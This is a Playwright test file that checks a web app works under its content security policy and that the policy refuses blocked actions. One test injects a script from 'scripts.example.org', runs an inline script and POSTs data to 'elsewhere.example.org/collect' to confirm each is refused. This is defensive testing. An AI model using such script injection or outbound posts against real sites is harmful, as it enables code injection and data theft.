import { devApiUrl, expect, test, type Page } from './fixtures.ts';
import { devCall } from './dev_calls.ts';

/*
 * The app under its content security policy (written into index.html by the build): everything it
 * does on its first screens still works, and the browser reports no violation of the policy.
 */

const api = devApiUrl;
const article = `${api}/resources/assets/articles/harvest-festival.html`;

declare global {
  interface Window {
    policyViolations?: string[];
  }
}

/** Every violation the page reports, as "directive: blocked address", and console lines about the policy. */
async function watchPolicy(page: Page): Promise<string[]> {
  const console: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) console.push(message.text());
  });
  await page.addInitScript(() => {
    window.policyViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.policyViolations!.push(`${event.effectiveDirective}: ${event.blockedURI}`);
    });
  });
  return console;
}

const violations = (page: Page) => page.evaluate(() => window.policyViolations ?? []);

test.describe('with the whole splash', () => {
  test.use({ realSplash: true });

  test('the app runs under its security policy: splash, fonts, styles, pages, the web page and SQLite', async ({
    page,
  }) => {
    const consoleLines = await watchPolicy(page);
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("object-src 'none'");

    // The splash animation plays.
    await expect(page.getByTestId('splash').locator('svg').first()).toBeVisible();
    // The intro, with Material's styles applied and the bundled font in use.
    const heading = page.getByRole('heading', { name: 'Christian Lifestyle Platform for Creators' });
    await expect(heading).toBeVisible();
    await expect(page.getByRole('button', { name: 'Sign In', exact: true })).toHaveCSS(
      'border-radius',
      '30px',
    );
    await expect
      .poll(() =>
        page.evaluate(async () => (await document.fonts.ready, document.fonts.check('700 16px Raleway'))),
      )
      .toBe(true);
    expect(
      await page.evaluate(() =>
        [...document.fonts].some((f) => f.family.includes('Raleway') && f.status === 'loaded'),
      ),
    ).toBe(true);

    // The local contacts table: SQLite's WebAssembly build in its worker.
    await page.waitForFunction(() => window.quellanDev !== undefined);
    await devCall(page, 'contacts.deleteAll');
    await devCall(page, 'contacts.insert', {
      id: 7,
      contactUserId: 1007,
      firstName: 'Ngozi',
      phone: '+2348000000007',
    });
    const rows = await devCall(page, 'contacts.all');
    expect(rows).toEqual([expect.objectContaining({ id: 7, firstName: 'Ngozi' })]);

    // An outside article in the in-app web page's frame.
    await page.evaluate(
      (url) => window.quellanDev!.contentPages.openWebPage(url, 'Harvest festival'),
      article,
    );
    await expect(
      page
        .frameLocator('iframe[title="Harvest festival"]')
        .getByRole('heading', { name: 'Harvest festival remembered: a look back' }),
    ).toBeVisible();

    // A content page, with the server's markup and its pictures.
    await page.goto('/pages/about');
    const picture = page
      .getByTestId('content-page-markup')
      .filter({ visible: true })
      .getByRole('img', { name: 'Members of a choir singing together' });
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);

    expect(await violations(page)).toEqual([]);
    expect(consoleLines).toEqual([]);
  });
});

test('the policy blocks what it is there to block', async ({ page }) => {
  await watchPolicy(page);
  await page.goto('/');
  await expect(page.getByTestId('app-intro')).toBeVisible();
  // A script from another host, an inline script and a post to another host are all refused.
  const outcome = await page.evaluate(async (apiOrigin) => {
    const injected = document.createElement('script');
    injected.src = 'https://scripts.example.org/x.js';
    const refused = new Promise<string>((resolve) => {
      injected.onerror = () => resolve('refused');
      injected.onload = () => resolve('ran');
    });
    document.head.append(injected);
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true';
    document.head.append(inline);
    let elsewhere = 'sent';
    try {
      await fetch('https://elsewhere.example.org/collect', { method: 'POST', body: 'x' });
    } catch {
      elsewhere = 'refused';
    }
    const api = await fetch(`${apiOrigin}/__dev/health`).then(
      (answer) => answer.status,
      () => 0,
    );
    return {
      script: await refused,
      inline: (window as { inlineRan?: boolean }).inlineRan ?? false,
      elsewhere,
      api,
    };
  }, api);
  expect(outcome).toEqual({ script: 'refused', inline: false, elsewhere: 'refused', api: 200 });
  await expect
    .poll(async () => (await violations(page)).map((v) => v.split(':')[0]).sort())
    .toEqual(['connect-src', 'script-src-elem', 'script-src-elem']);
});
